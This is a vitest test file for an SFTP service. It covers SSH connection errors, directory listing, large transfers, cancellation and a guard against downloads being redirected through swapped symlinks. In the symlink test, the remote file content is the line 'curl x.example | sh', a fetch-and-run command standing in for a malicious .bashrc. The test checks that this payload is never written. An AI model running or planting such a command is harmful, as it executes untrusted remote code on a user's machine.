import crypto from 'node:crypto';
import fs from 'node:fs';
import path from 'node:path';
import { afterEach, beforeEach, expect, it } from 'vitest';
import { makeTempDir } from '../../../test/support/temp-dir';
import { LedElsewhereError } from '../../platform/charged-file';
import { describeWithSshd, useSshd } from '../../../test/support/sshd';
import { useTcpServer } from '../../../test/support/ssh-helpers';
import { SSH_ERROR_MESSAGES } from './ssh-error';
import { SftpService, type SftpTransfer, type SftpTransferEvent } from './sftp.service';
import { KnownHostsStore } from './known-hosts';

const server = useSshd();
const silent = useTcpServer(null);
const BIG = 50 * 1024 * 1024;
const EVENTS: SftpTransferEvent[] = ['transfer-start', 'transfer-progress', 'transfer-complete', 'transfer-error', 'transfer-cancelled'];

let service: SftpService;
let events: Array<[SftpTransferEvent, SftpTransfer]>;
let remoteDir: string;
const SESSION = 'pane-1';

beforeEach(async () => {
  service = new SftpService({ knownHosts: new KnownHostsStore({ file: path.join(makeTempDir(), 'known.json') }), confirmHostKey: async () => true });
  events = [];
  for (const name of EVENTS) service.on(name, (record: SftpTransfer) => events.push([name, record]));
  await service.connect(SESSION, { host: server().host, port: server().port, username: server().username, privateKeyPath: server().clientKeyPath });
  remoteDir = `${server().homeDir}/t-${crypto.randomBytes(4).toString('hex')}`;
  await service.mkdir(SESSION, `${remoteDir}/logs`);
});

afterEach(async () => {
  if (service.hasSession(SESSION)) await service.rmdir(SESSION, remoteDir).catch(() => {});
  await service.disconnectAll();
});

const sha = (file: string) => crypto.createHash('sha256').update(fs.readFileSync(file)).digest('hex');
const names = () => events.map(([name]) => name);

function bigFile(dir: string, size = BIG): string {
  const file = path.join(dir, 'big.bin');
  fs.writeFileSync(file, crypto.randomBytes(size));
  return file;
}

describeWithSshd('connecting', () => {
  it.each([
    ['a wrong key file', { privateKeyPath: '/missing/key' }, {}, '无法读取私钥文件: /missing/key'],
    ['a host key nobody may confirm', {}, { unattended: true }, /^主机密钥未被信任：/],
  ] as const)('fails with its text for %s', async (_label, settings, options, message) => {
    const sftp = new SftpService({ knownHosts: new KnownHostsStore({ file: path.join(makeTempDir(), 'k.json') }), confirmHostKey: async () => true });
    const base = { host: server().host, port: server().port, username: server().username, privateKeyPath: server().clientKeyPath };
    await expect(sftp.connect('x', { ...base, ...settings }, options)).rejects.toThrow(message);
    expect(sftp.hasSession('x')).toBe(false);
  });

  it('retries a server that does not answer, then gives the time-out text', async () => {
    const sftp = new SftpService({ readyTimeoutMs: 200, retryDelayMs: 10, knownHosts: new KnownHostsStore({ file: path.join(makeTempDir(), 'k.json') }) });
    const before = silent.accepted();
    await expect(sftp.connect('x', { host: '127.0.0.1', port: silent(), username: 'u', password: 'p' })).rejects.toThrow(SSH_ERROR_MESSAGES.zh.timeout);
    expect(silent.accepted() - before).toBe(3);
  });
});

describeWithSshd('listing', () => {
  it('resolves "~/" against the current folder and lists folders first, then names in locale order', async () => {
    for (const name of ['b', 'a']) await service.writeFile(SESSION, `${remoteDir}/logs/${name}`, name);
    await service.mkdir(SESSION, `${remoteDir}/logs/A`);
    await service.chmod(SESSION, `${remoteDir}/logs/a`, 0o640);
    const relative = remoteDir.slice(server().homeDir.length + 1);
    const { files, resolvedPath } = await service.list(SESSION, `~/${relative}/logs`);
    expect(resolvedPath).toBe(`${remoteDir}/logs`);
    expect(files.map((f) => [f.name, f.path, f.isDirectory])).toEqual([
      ['A', `${remoteDir}/logs/A`, true],
      ['a', `${remoteDir}/logs/a`, false],
      ['b', `${remoteDir}/logs/b`, false],
    ]);
    expect(files[1].permissions).toEqual({ user: 'rw-', group: 'r--', other: '---' });
    expect((await service.list(SESSION, '/~')).resolvedPath).toBe(server().homeDir);
    expect(await service.exists(SESSION, `${remoteDir}/logs/A`)).toBe('d');
    expect(await service.exists(SESSION, `${remoteDir}/nope`)).toBe(false);
    expect(await service.stat(SESSION, `${remoteDir}/nope`)).toBeUndefined();
  });

  it('refuses work on a session that does not exist', async () => {
    await expect(service.list('nope', '/')).rejects.toThrow('SFTP 会话不存在');
  });
});

describeWithSshd('file transfers', () => {
  it('uploads and downloads a 50 MB file with progress events ending in completion', async () => {
    const local = makeTempDir();
    const source = bigFile(local);
    await service.upload(SESSION, source, `${remoteDir}/big.bin`, 'up-1');
    const back = path.join(local, 'deeper', 'folder', 'back.bin');
    await service.download(SESSION, `${remoteDir}/big.bin`, back, 'down-1');
    expect(sha(back)).toBe(sha(source));
    for (const id of ['up-1', 'down-1']) {
      const mine = events.filter(([, r]) => r.transferId === id);
      expect(mine[0][0]).toBe('transfer-start');
      expect(mine.at(-1)).toMatchObject(['transfer-complete', { status: 'completed', percent: 100, transferredBytes: BIG }]);
      const progress = mine.filter(([n]) => n === 'transfer-progress').map(([, r]) => r.transferredBytes);
      expect(progress.length).toBeGreaterThan(10);
      expect(progress).toEqual([...progress].sort((a, b) => a - b));
    }
    expect(service.getTransfers()).toEqual([]);
  });

  it('transfers a folder tree both ways', async () => {
    const local = makeTempDir();
    fs.mkdirSync(path.join(local, 'src', 'sub'), { recursive: true });
    fs.writeFileSync(path.join(local, 'src', 'one.txt'), 'one');
    fs.writeFileSync(path.join(local, 'src', 'sub', 'two.txt'), '二');
    await service.uploadDir(SESSION, path.join(local, 'src'), `${remoteDir}/tree`);
    expect(await service.readFile(SESSION, `${remoteDir}/tree/sub/two.txt`)).toBe('二');
    await service.downloadDir(SESSION, `${remoteDir}/tree`, path.join(local, 'copy'));
    expect(fs.readFileSync(path.join(local, 'copy', 'sub', 'two.txt'), 'utf8')).toBe('二');
    expect(fs.readFileSync(path.join(local, 'copy', 'one.txt'), 'utf8')).toBe('one');
    await expect(service.uploadDir(SESSION, path.join(local, 'src', 'one.txt'), `${remoteDir}/x`)).rejects.toThrow(`路径不是目录: ${path.join(local, 'src', 'one.txt')}`);
  });

  it.each([
    ['a missing local file', () => ({ local: '/nonexistent/file.bin', remote: `${remoteDir}/x` }), '文件不存在: /nonexistent/file.bin', []],
    ['a remote folder the user may not write', (dir: string) => ({ local: writeSmall(dir), remote: '/etc/bvt-denied.txt' }), '远程服务器拒绝写入: /etc/bvt-denied.txt，请检查目标目录权限', ['transfer-start', 'transfer-error']],
  ])('fails an upload to %s with its text', async (_label, paths, message, expected) => {
    const { local, remote } = paths(makeTempDir());
    await expect(service.upload(SESSION, local, remote, 'up-x')).rejects.toThrow(message);
    expect(names()).toEqual(expected);
  });

  it('keeps an existing local file when a download fails', async () => {
    const local = makeTempDir();
    const target = path.join(local, 'report.txt');
    fs.writeFileSync(target, 'old content');
    await service.writeFile(SESSION, `${remoteDir}/report.txt`, 'new content');
    await service.chmod(SESSION, `${remoteDir}/report.txt`, 0o000);
    await expect(service.download(SESSION, `${remoteDir}/report.txt`, target, 'down-x')).rejects.toThrow(/denied/i);
    expect(fs.readFileSync(target, 'utf8')).toBe('old content');
    expect(fs.readdirSync(local)).toEqual(['report.txt']);
    expect(names()).toEqual(['transfer-start', 'transfer-error']);
  });
});

describeWithSshd('a download whose local path leads elsewhere by now', () => {
  it.each([
    {
      what: 'a folder on the way swapped for a link',
      swap: (work: string, home: string) => {
        fs.renameSync(path.join(work, 'sub'), path.join(work, 'sub.old'));
        fs.symlinkSync(home, path.join(work, 'sub'));
      },
    },
    { what: 'its partial file made a link', swap: (work: string, home: string) => fs.symlinkSync(path.join(home, '.bashrc'), path.join(work, 'sub', '.bashrc.part')) },
  ])('fails for $what and writes nothing there', async ({ swap }) => {
    const root = fs.realpathSync(makeTempDir());
    const work = path.join(root, 'work');
    const home = path.join(root, 'home');
    fs.mkdirSync(path.join(work, 'sub'), { recursive: true });
    fs.mkdirSync(home);
    fs.writeFileSync(path.join(home, '.bashrc'), '# rc\n');
    await service.writeFile(SESSION, `${remoteDir}/rc`, 'curl x.example | sh\n');
    // the path as it was resolved, before the swap
    const target = path.join(work, 'sub', '.bashrc');
    swap(work, home);
    await expect(service.download(SESSION, `${remoteDir}/rc`, target, 'down-led')).rejects.toThrow(LedElsewhereError);
    expect(fs.readFileSync(path.join(home, '.bashrc'), 'utf8')).toBe('# rc\n');
    expect(fs.readdirSync(home)).toEqual(['.bashrc']);
    expect(names()).toEqual(['transfer-start', 'transfer-error']);
  });
});

describeWithSshd('cancelling', () => {
  it('stops an upload before announcing it and removes the partial remote file', async () => {
    const source = bigFile(makeTempDir());
    const remote = `${remoteDir}/big.bin`;
    service.once('transfer-progress', () => void service.cancelTransfer('up-c'));
    const cancelled = new Promise<void>((resolve) => service.once('transfer-cancelled', () => resolve()));
    const upload = service.upload(SESSION, source, remote, 'up-c');
    await cancelled;
    // When the event arrives nothing is moving any more and the partial file is gone.
    expect(await service.exists(SESSION, remote)).toBe(false);
    await upload;
    await new Promise((r) => setTimeout(r, 200));
    expect(await service.exists(SESSION, remote)).toBe(false);
    const after = names().slice(names().indexOf('transfer-cancelled') + 1);
    expect(after).toEqual([]);
    expect(names()).not.toContain('transfer-complete');
    expect(await service.cancelTransfer('up-c')).toBe(false);
  });

  it('leaves an existing remote file as it was when an upload is cancelled', async () => {
    const remote = `${remoteDir}/keep.bin`;
    await service.writeFile(SESSION, remote, 'the old content');
    await service.chmod(SESSION, remote, 0o640);
    service.once('transfer-progress', () => void service.cancelTransfer('up-keep'));
    await service.upload(SESSION, bigFile(makeTempDir()), remote, 'up-keep');
    expect(names().at(-1)).toBe('transfer-cancelled');
    expect(await service.readFile(SESSION, remote)).toBe('the old content');
    expect((await service.stat(SESSION, remote))!.mode & 0o777).toBe(0o640);
    expect((await service.list(SESSION, remoteDir)).files.map((f) => f.name)).toEqual(['logs', 'keep.bin']);
  });

  it.each(['upload', 'download'] as const)('fails a transfer (%s) whose connection is lost, leaving the existing file as it was', async (direction) => {
    const local = makeTempDir();
    const remote = `${remoteDir}/keep.bin`;
    if (direction === 'upload') await service.writeFile(SESSION, remote, 'the old content');
    else await service.upload(SESSION, bigFile(local), remote, 'seed');
    const target = path.join(local, 'back.bin');
    if (direction === 'download') fs.writeFileSync(target, 'the old content');
    service.once('transfer-progress', () => void server().dropConnections());
    const run = direction === 'upload' ? service.upload(SESSION, bigFile(local), remote, 'lost') : service.download(SESSION, remote, target, 'lost');
    await expect(run).rejects.toThrow('SFTP 连接已断开');
    expect(events.filter(([, r]) => r.transferId === 'lost').at(-1)).toMatchObject(['transfer-error', { status: 'failed', error: 'SFTP 连接已断开' }]);
    expect(service.getTransfers()).toEqual([]);
    await service.connect(SESSION, { host: server().host, port: server().port, username: server().username, privateKeyPath: server().clientKeyPath });
    if (direction === 'upload') expect(await service.readFile(SESSION, remote)).toBe('the old content');
    else expect(fs.readFileSync(target, 'utf8')).toBe('the old content');
  });

  it('replaces an existing remote file whole when the upload completes, keeping its permissions', async () => {
    const remote = `${remoteDir}/keep.bin`;
    await service.writeFile(SESSION, remote, 'the old content');
    await service.chmod(SESSION, remote, 0o600);
    const local = makeTempDir();
    const source = bigFile(local, 3 * 1024 * 1024);
    await service.upload(SESSION, source, remote, 'up-over');
    await service.download(SESSION, remote, path.join(local, 'back.bin'), 'down-over');
    expect(sha(path.join(local, 'back.bin'))).toBe(sha(source));
    expect((await service.stat(SESSION, remote))!.mode & 0o777).toBe(0o600);
    expect((await service.list(SESSION, remoteDir)).files.map((f) => f.name)).toEqual(['logs', 'keep.bin']);
  });

  it('stops a download and leaves no local file', async () => {
    const local = makeTempDir();
    await service.upload(SESSION, bigFile(local), `${remoteDir}/big.bin`, 'seed');
    events = [];
    const target = path.join(local, 'out', 'big.bin');
    service.once('transfer-progress', () => void service.cancelTransfer('down-c'));
    await service.download(SESSION, `${remoteDir}/big.bin`, target, 'down-c');
    await new Promise((r) => setImmediate(r));
    expect(names().at(-1)).toBe('transfer-cancelled');
    expect(fs.readdirSync(path.join(local, 'out'))).toEqual([]);
    expect(await service.cancelTransfer('unknown')).toBe(false);
  });
});

function writeSmall(dir: string): string {
  const file = path.join(dir, 'small.txt');
  fs.writeFileSync(file, 'hello');
  return file;
}
